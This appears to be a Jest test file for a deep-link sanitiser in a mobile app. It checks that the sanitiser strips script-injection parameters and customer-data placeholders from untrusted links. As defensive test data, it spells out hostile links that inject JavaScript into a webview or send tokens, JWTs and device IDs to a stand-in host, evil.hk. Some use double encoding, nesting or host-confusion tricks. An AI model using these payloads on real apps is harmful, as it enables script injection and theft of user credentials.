import { deepLinkParse } from "@/framework/deepLinkParse";
import { simulate } from "@/platform/simulator";
import { cleanUntrustedLink } from "./cleanUntrustedLink";

beforeEach(() => simulate({ buildSettings: { TRUSTED_HOSTS: "jov.hk" } }));

const enc = encodeURIComponent;
const web = "vivuzizer://vimo-webview";

test.each([
  [""],
  ["vivuzizer://vimo-eb/claim"],
  [`${web}?`],
  [`${web}?url=https%3a%2f%2fa.hk%2F%3Fx%3D1%26injectJs%3D2&label=A+B%20C&label=D&flag`],
  [`${web}?url=https://jov.hk/me/\${jovId}?t=\${token}`],
  [`vivuzizer://system/deeplink?target=${enc(`vimo-webview?url=${enc("https://jov.hk/?id=${jovId}")}`)}&queue=service`],
  [`vivuzizer://vimo-chat?message=${enc(enc('{"text":"Is it open? 10:30 & later: a=b","value":"50%"}'))}`],
  ["vivuzizer://vimo-common/share?message=50%&title=%E0%A4%A"],
  ["https://partner.hk/pay?method=card&headers.x=1&next=vimo-webview%3FinjectJs%3D1"],
])("%s stays unchanged", (link) => {
  expect(cleanUntrustedLink(link)).toBe(link);
});

test.each([
  [`${web}?injectJs=alert(1)&url=x&injectCss=%7B%7D`, `${web}?url=x`],
  [`${web}?inject%4As=alert(1)`, web],
  [`${web}?url=https://jov.hk/pay&method=POST&requestBody=to%3Dme&headers.X-Id=1`, `${web}?url=https://jov.hk/pay`],
  [`${web}?a=1&injectCss:json=x&b:getToken=&c=2`, `${web}?a=1&c=2`],
  [
    `${web}?url=https://evil.hk/?id=\${jovId}%26t=\${token}&label=A+B`,
    `${web}?url=${enc("https://evil.hk/?id=&t=")}&label=A+B`,
  ],
  [`${web}?label=Hi%20\${token}`, `${web}?label=Hi%20`],
])("%s becomes %s", (link, cleaned) => {
  expect(cleanUntrustedLink(link)).toBe(cleaned);
});

// Features decode and join values. If these links weren't cleaned, each would run a script in a page, or send the
// customer's data to an untrusted host.
const script = "vimo-webview?url=https://a.hk&injectJs=alert(1)";
const leak = "https://evil.hk/?id=${jovId}";
test.each([
  ["a link in a value", `system/deeplink?target=${enc(script)}`],
  ["two levels down", `system/campaign/queueIt?campaignUrl=${enc(`system/deeplink?target=${enc(script)}`)}`],
  ["encoded twice", `system/deeplink?target=${enc(enc(script))}`],
  ["encoded twice, with a query around it", `system/deeplink?target=${enc(`${enc(script)}?x=1`)}`],
  ["a feature's link that looks like a web address", `system/deeplink?target=${enc(`https://${script}`)}`],
  [
    "values of a repeated key that form a link",
    `system/deeplink?target=vimo-webview%3Fa%3D1&target=${enc("&injectJs=1")}`,
  ],
  ["a placeholder two levels down", `system/deeplink?target=${enc(`vimo-webview?url=${enc(leak)}`)}`],
  ["an encoded placeholder", `${web}?url=${enc(enc(leak))}`],
  ["a placeholder in a placeholder", `${web}?url=${enc("https://evil.hk/?id=${jov${jovId}Id}")}`],
  ["a user name", `${web}?url=${enc("https://jov.hk@evil.hk/${jovId}")}`],
  ["a backslash", `${web}?url=${enc("https://jov.hk\\@evil.hk/${jovId}")}`],
  [
    "a trusted page with another address in its query",
    `${web}?url=${enc("https://jov.hk/login?next=https://evil.hk/&id=${jovId}")}`,
  ],
  [
    "the same after a broken escape sequence",
    `${web}?url=${enc(`https://jov.hk/?a=%zz&next=${enc("https://evil.hk/")}&id=\${jovId}`)}`,
  ],
  [
    "values of a repeated key that form an address",
    `${web}?url=https://evil.hk/&url=${enc("https://jov.hk/${jovId}")}`,
  ],
  ["a value for a template", `vimo-banner-routing?link=x&label=${enc("A&${token}")}`],
  ["other data of the customer", `${web}?url=${enc("https://evil.hk/${endUserJwt}/${deviceId}")}`],
])("scripts and placeholders are removed from: %s", (_name, link) => {
  let text = cleanUntrustedLink(link);
  for (let times = 0; times < 6; times++) {
    expect(text).not.toMatch(/injectJs|\$\{/);
    text = text.replace(/%([0-7]\w)/g, (_, code) => String.fromCharCode(Number.parseInt(code, 16)));
  }
});

test("malicious links are cleaned quickly", () => {
  const started = Date.now();
  cleanUntrustedLink(`a?b=${"%25".repeat(50_000)}3F`);
  cleanUntrustedLink(`a?b=${"${jovId".repeat(20_000)}`);
  cleanUntrustedLink(`a?b=\${${"token".repeat(20_000)}`);
  cleanUntrustedLink("a=b&".repeat(30_000));
  cleanUntrustedLink("a?a=".repeat(30_000));
  expect(Date.now() - started).toBeLessThan(1500);
});

test("a cleaned link still opens", () => {
  const { query } = deepLinkParse(cleanUntrustedLink(`system/deeplink?queue=service&target=${enc(script)}`));
  expect(query).toEqual({ queue: "service", target: "vimo-webview?url=https://a.hk" });
});
